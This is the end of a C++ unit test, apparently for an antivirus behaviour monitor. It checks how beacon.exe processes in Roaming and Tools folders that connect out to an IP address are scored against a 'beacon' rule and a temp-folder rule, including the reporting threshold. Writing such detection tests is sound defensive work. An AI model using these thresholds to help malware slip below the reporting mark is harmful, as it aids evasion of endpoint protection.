  add(71, R"(C:\Users\u\AppData\Roaming\beacon.exe)", {"beacon.exe"});
  add(72, R"(C:\Tools\beacon.exe)", {"beacon.exe"});
  add(73, R"(C:\Tools\plain.exe)", {"plain.exe"});
  add(74, "", {"noimage"});
  own(71, 910);
  own(72, 911);
  own(73, 912);
  own(74, 913);
  std::string ip = v4(1, 2, 3, 4);
  table({{false, ip, 1, 910}, {false, ip, 1, 911}, {false, ip, 1, 912}, {false, ip, 1, 913}});
  behaviorNetworkTick();
  auto ev = events();
  // plain.exe scores nothing, and the process without an image gets 30, below the reporting mark.
  ASSERT_EQ(ev.size(), 2u);
  EXPECT_EQ(ev[1].pid, 71);
  // 45 for the folder plus 40 for the rule. A launch or an autorun entry with 90 is already
  // malware, but the network watcher sets "suspicious" whatever the score.
  EXPECT_EQ(ev[1].score, 85);
  EXPECT_EQ(ev[1].level, "suspicious");
  // The folder rule was set first, so the matched rule appears only among the reasons.
  EXPECT_EQ(ev[1].rule, "临时目录程序外连");
  EXPECT_EQ(ev[1].detail, R"(外连程序位于临时/下载/漫游目录(+45)；信标；进程：C:\Users\u\AppData\Roaming\beacon.exe)");
  EXPECT_EQ(ev[0].pid, 72);
  // No folder points in C:\Tools: the rule's 40 just reach the mark, and the event carries the
  // rule's name.
  EXPECT_EQ(ev[0].score, 40);
  EXPECT_EQ(ev[0].rule, "信标");
}

}  // namespace
}  // namespace veltrane::av::protect
